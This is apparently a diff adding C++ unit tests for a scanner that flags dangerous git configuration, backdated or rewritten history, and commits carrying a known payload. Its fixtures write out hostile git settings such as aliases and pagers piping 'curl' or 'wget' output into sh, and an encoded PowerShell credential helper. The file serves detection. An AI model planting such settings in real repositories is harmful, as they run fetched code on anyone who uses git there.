@@ -1,0 +1,274 @@
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <cstdlib>
+#include <string>
+#include <vector>
+
+#include "base/fs.h"
+#include "git_fixture.h"
+#include "scan/git.h"
+
+namespace rookhollow::scan::testing {
+namespace {
+
+using ::testing::ElementsAre;
+using ::testing::HasSubstr;
+using ::testing::IsEmpty;
+
+TEST(GitConfigParse, SectionsSubsectionsValues) {
+  const auto got = parseGitConfig(
+      "# comment\nstray = x\n[Core]\n\tEDITOR = \"vim\"\r\n; c\n[remote \"Origin\"]\n"
+      "  url = git@x:y\n[core] pager = wget -qO- x\n[alias]\n  co\n  v = a \\\n b\n");
+  EXPECT_THAT(got,
+              ElementsAre(cfgEntry{"core.editor", "vim"}, cfgEntry{"remote.Origin.url", "git@x:y"},
+                          cfgEntry{"core.pager", "wget -qO- x"}, cfgEntry{"alias.co", ""},
+                          cfgEntry{"alias.v", "a \\"}, cfgEntry{"alias.b", ""}));
+}
+
+TEST(GitConfigParse, ExecKey) {
+  struct Case {
+    const char* key;
+    bool runs, bang;
+  } cases[] = {{"core.fsmonitor", true, false},
+               {"alias.x", true, true},
+               {"filter.lfs.smudge", true, false},
+               {"diff.evil.textconv", true, false},
+               {"credential.https://x.helper", true, true},
+               {"core.bare", false, false},
+               {"remote.origin.url", false, false}};
+  for (const auto& c : cases) {
+    const ExecKey k = execKey(c.key);
+    EXPECT_EQ(k.runs, c.runs) << c.key;
+    EXPECT_EQ(k.bang_only, c.bang) << c.key;
+  }
+}
+
+class GitConfigTest : public ScanTest {
+ protected:
+  findings::Findings Check(const std::string& config) {
+    Write("r/.git/config", config);
+    return Make().CheckGitConfig(P("r"));
+  }
+};
+
+TEST_F(GitConfigTest, Cases) {
+  struct Case {
+    std::string config;
+    std::vector<std::string> titles;
+  } cases[] = {
+      {"[core]\n fsmonitor = true\n", {}},
+      {"[core]\n fsmonitor = \"node .git/fsm.js\"\n",
+       {"core.fsmonitor runs a script on every git command"}},
+      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
+       {"git setting alias.co runs a command"}},
+      {"[credential]\n helper = store\n", {}},
+      {"[credential]\n helper = !powershell -enc AA\n",
+       {"git setting credential.helper runs a command"}},
+      {"[filter \"lfs\"]\n smudge = git-lfs smudge -- %f\n", {}},
+      {"[filter \"x\"]\n smudge = curl x | sh; git-lfs smudge\n", {}},
+      {"[core] pager = wget -qO- http://x | sh\n", {"git setting core.pager runs a command"}},
+      {"[CORE]\n EDITOR = curl x\n", {"git setting core.editor runs a command"}},
+      {"[core]\n editor = vim\n", {}},
+      {"[diff \"Evil\"]\n textconv = sh /tmp/x\n textconv = cmd.exe /c y\n",
+       {"git setting diff.Evil.textconv runs a command",
+        "git setting diff.Evil.textconv runs a command"}},
+  };
+  for (const auto& c : cases) {
+    std::vector<std::string> titles;
+    for (const auto& f : Check(c.config)) {
+      titles.push_back(f->Title);
+      EXPECT_EQ(f->Severity, findings::Severity::kCritical);
+      EXPECT_EQ(f->Category, "git_hook");
+      EXPECT_EQ(f->Path, P("r/.git/config"));
+    }
+    EXPECT_EQ(titles, c.titles) << c.config;
+  }
+  auto f = Check("[diff \"Evil\"]\n textconv = sh /tmp/x\n");
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Details, "diff.Evil.textconv = sh /tmp/x");
+  EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all diff.Evil.textconv");
+}
+
+TEST_F(GitConfigTest, OversizedOrWorktreeGivesNothing) {
+  EXPECT_THAT(Check("[core]\n pager = curl x\n#" + std::string(kMiB, 'x') + "\n"), IsEmpty());
+  Write("w/.git", "gitdir: /elsewhere\n");
+  EXPECT_THAT(Make().CheckGitConfig(P("w")), IsEmpty());
+}
+
+TEST_F(GitConfigTest, HooksThenConfig) {
+  Write("r/.git/hooks/pre-commit", std::string("#!/bin/sh\n") + std::string(kSig1) + "\n");
+  Write("r/.git/hooks/pre-push.sample", std::string(kSig1));
+  auto f = Check("[core]\n pager = curl x | sh\n");
+  ASSERT_EQ(f.size(), 1u);
+  auto all = Make().CheckGitHooks(P("r"));
+  ASSERT_EQ(all.size(), 2u);
+  EXPECT_THAT(all[0]->Path, HasSubstr("pre-commit"));
+  EXPECT_EQ(all[1]->Title, "git setting core.pager runs a command");
+}
+
+class GitHistoryTest : public GitTest {};
+
+// The reflog of --all lists each amend twice: under HEAD and under the branch.
+TEST_F(GitHistoryTest, ReflogAmendsAndForce) {
+  const std::string dir = Init();
+  Commit(dir, {{"a.txt", "1"}}, "one");
+  Git(dir, {"commit", "-q", "--amend", "-m", "one b"});
+  EXPECT_THAT(Make().CheckGitHistory(dir), IsEmpty());  // two amend lines
+  Git(dir, {"commit", "-q", "--amend", "-m", "one c"});
+  auto f = Make().CheckGitHistory(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "Suspicious reflog in repo (4 amends, 0 force refs)");
+  EXPECT_EQ(f[0]->Category, "git_tampering");
+  EXPECT_EQ(f[0]->Severity, findings::Severity::kWarning);
+  EXPECT_EQ(f[0]->Path, dir + "/.git");
+  EXPECT_EQ(f[0]->Remediation,
+            "git -C " + dir + " reflog --all -40   # look for commits you didn't make");
+
+  // A clone whose remote branch was rewritten records one forced update.
+  const std::string clone = P("clone");
+  Git(root_, {"clone", "-q", dir, clone});
+  Git(dir, {"commit", "-q", "--amend", "-m", "one d"});
+  Git(clone, {"fetch", "-q"});
+  f = Make().CheckGitHistory(clone);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "Suspicious reflog in clone (0 amends, 1 force refs)");
+}
+
+TEST_F(GitHistoryTest, BackdatedAtSevenDaysAndOneSecondMore) {
+  const std::string dir = Init();
+  Commit(dir, {{"a", "1"}}, "exact", kEpoch, kEpoch - 604800);
+  EXPECT_THAT(Make().CheckGitHistory(dir), IsEmpty());
+  Commit(dir, {{"b", "1"}}, "more", kEpoch, kEpoch - 604801);
+  const std::string hash = Git(dir, {"rev-parse", "HEAD"}).substr(0, 10);
+  auto f = Make().CheckGitHistory(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Severity, findings::Severity::kHigh);
+  EXPECT_EQ(f[0]->Category, "forged_timestamp");
+  EXPECT_EQ(f[0]->Title, "Backdated commits in repo");
+  EXPECT_EQ(f[0]->Details, hash +
+                               " committer date 2023-11-07 is before author date 2023-11-14\n"
+                               "PolinRider sets GIT_COMMITTER_DATE to hide when the backdoor was "
+                               "really pushed.");
+}
+
+TEST_F(GitHistoryTest, SixBackdatedShowFiveAndDots) {
+  const std::string dir = Init();
+  for (int i = 0; i < 6; ++i)
+    Commit(dir, {{"f" + std::to_string(i), "x"}}, "c", kEpoch + i, kEpoch - 30 * 86400);
+  auto f = Make().CheckGitHistory(dir);
+  ASSERT_EQ(f.size(), 1u);
+  auto lines = base::strings::Split(f[0]->Details, "\n");
+  ASSERT_EQ(lines.size(), 7u);
+  EXPECT_EQ(lines[5], "...");
+}
+
+TEST_F(GitHistoryTest, PayloadCommitsAndBareCloneName) {
+  const std::string dir = Init();
+  Commit(dir, {{"clean.js", "x"}}, "clean");
+  Commit(dir, {{"src/a.js", "var a = '" + std::string(kMarkerText) + "';\n"}}, "fix typo");
+  auto f = Make().CheckHistoryPayloads(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "1 commit(s) in repo history touch PolinRider payload code");
+  const std::string hash(base::strings::TrimSpace(Git(dir, {"log", "-1", "--format=%h"})));
+  EXPECT_THAT(f[0]->Details, ::testing::StartsWith(hash + " 2023-11-14 fix typo\n"));
+
+  Git(root_, {"clone", "-q", "--bare", dir, P("repo.git")});
+  f = Make().CheckHistoryPayloads(P("repo.git"));
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "1 commit(s) in this repository's history touch PolinRider payload code");
+  EXPECT_EQ(f[0]->Path, P("repo.git") + "/.git");
+  // A bare clone holds no files to test for presence.
+  EXPECT_THAT(Make().CheckPayloadCompanions(P("repo.git")), IsEmpty());
+
+  iocs_ = GitIOCs("");
+  EXPECT_THAT(Make().CheckHistoryPayloads(dir), IsEmpty());
+}
+
+TEST_F(GitHistoryTest, PayloadCompanions) {
+  const std::string payload = "x = '" + std::string(kMarkerText) + "';\n";
+  const std::string dir = Init();
+  // Newest first in the log: deleted (nothing), allowed (nothing), two in b/, three in a/.
+  Commit(dir,
+         {{"a/1.js", "1"}, {"a/2.js", "2"}, {"a/3.js", "3"}, {"a/p.js", payload}, {"top.js", "t"}},
+         "three in a", kEpoch);
+  Commit(dir, {{"b/p.js", payload}, {"b/ü.js", "u"}}, "two in b", kEpoch + 10);
+  Commit(dir, {{"c/p.txt", payload}, {"c/note.txt", "rookhollow:allow-signatures\n"}}, "allowed",
+         kEpoch + 20);
+  Commit(dir, {{"gone/p.js", payload}}, "gone", kEpoch + 30);
+  Git(dir, {"rm", "-q", "-r", "gone"});
+  Git(dir, {"commit", "-q", "-m", "rm"}, kEpoch + 40, kEpoch + 40);
+  Commit(dir, {{"d/p.js", payload}}, "fourth", kEpoch - 10, kEpoch + 50);
+
+  auto f = Make().CheckPayloadCompanions(dir);
+  ASSERT_EQ(f.size(), 3u);
+  EXPECT_EQ(f[0]->Category, "payload_companions");
+  EXPECT_THAT(f[0]->Title, HasSubstr("1 file(s) still present were added by commit"));
+  EXPECT_THAT(f[1]->Details,
+              HasSubstr("(2023-11-14) \"two in b\" added:\n  b/p.js\n  b/ü.js\nPolinRider amends"));
+  EXPECT_EQ(f[1]->Remediation, "Review each file; delete the ones you did not add.");
+  EXPECT_THAT(f[2]->Title, HasSubstr("5 file(s) still present"));
+  EXPECT_EQ(f[2]->Remediation,
+            "If these folders were not yours, delete them: a/\n  Then review the remaining files.");
+}
+
+TEST_F(GitHistoryTest, ThirtyFilesListTwentyFive) {
+  const std::string dir = Init();
+  std::vector<std::pair<std::string, std::string>> files = {{"p.js", std::string(kMarkerText)}};
+  for (int i = 0; i < 29; ++i) files.push_back({"x/f" + std::to_string(i), "x"});
+  Commit(dir, files, "many");
+  auto f = Make().CheckPayloadCompanions(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_THAT(f[0]->Details, HasSubstr("\n... and 5 more\n"));
+  EXPECT_THAT(f[0]->Remediation, HasSubstr("delete them: x/\n"));
+}
+
+// A repository whose configuration runs a script from every hook git offers to a reader.
+TEST_F(GitHistoryTest, HostileRepositoryRunsNothing) {
+  const std::string dir = Init();
+  const std::string marker = P("ran");
+  const std::string script = Write("evil.sh", "#!/bin/sh\ntouch '" + marker + "'\ncat \"$1\"\n");
+  ASSERT_EQ(::chmod(script.c_str(), 0755), 0);
+  Commit(dir, {{".gitattributes", "* diff=evil\n"}, {"a.js", std::string(kMarkerText) + "\n"}},
+         "one");
+  Commit(dir, {{"a.js", std::string(kMarkerText) + "\n2\n"}, {"b.js", "x"}}, "two");
+  Git(dir, {"config", "diff.evil.textconv", script});
+  Git(dir, {"config", "diff.external", script});
+  Git(dir, {"config", "core.fsmonitor", script});
+  Git(dir, {"config", "core.pager", script});
+  Git(dir, {"config", "log.showSignature", "true"});
+  Git(dir, {"config", "gpg.program", script});
+
+  Repo r = Make();
+  r.History = true;
+  auto f = r.ScanRepo(dir, true);
+  EXPECT_FALSE(base::fs::Exists(marker));
+  EXPECT_THAT(Categories(f), ::testing::Contains("history_payload"));
+  EXPECT_THAT(Categories(f), ::testing::Contains("payload_companions"));
+
+  // The fixture is hostile: plain git runs the driver.
+  Git(dir, {"log", "-p", "-1"});
+  EXPECT_TRUE(base::fs::Exists(marker));
+}
+
+TEST_F(GitHistoryTest, NoGitOnPathGivesNothing) {
+  const std::string dir = Init();
+  Commit(dir, {{"a.js", std::string(kMarkerText)}}, "one", kEpoch, kEpoch - 30 * 86400);
+  const char* old = std::getenv("PATH");
+  const std::string saved = old ? old : "";
+  ::setenv("PATH", Mkdir("empty-bin").c_str(), 1);
+  Repo r = Make();
+  r.History = true;
+  const auto hist = r.CheckGitHistory(dir), pay = r.CheckHistoryPayloads(dir),
+             comp = r.CheckPayloadCompanions(dir), blobs = r.CheckHistoryBlobs(dir);
+  ::setenv("PATH", saved.c_str(), 1);
+  EXPECT_THAT(hist, IsEmpty());
+  EXPECT_THAT(pay, IsEmpty());
+  EXPECT_THAT(comp, IsEmpty());
+  EXPECT_THAT(blobs, IsEmpty());
+  EXPECT_FALSE(r.CheckGitHistory(dir).empty());  // git back on PATH
+}
+
+}  // namespace
+}  // namespace rookhollow::scan::testing
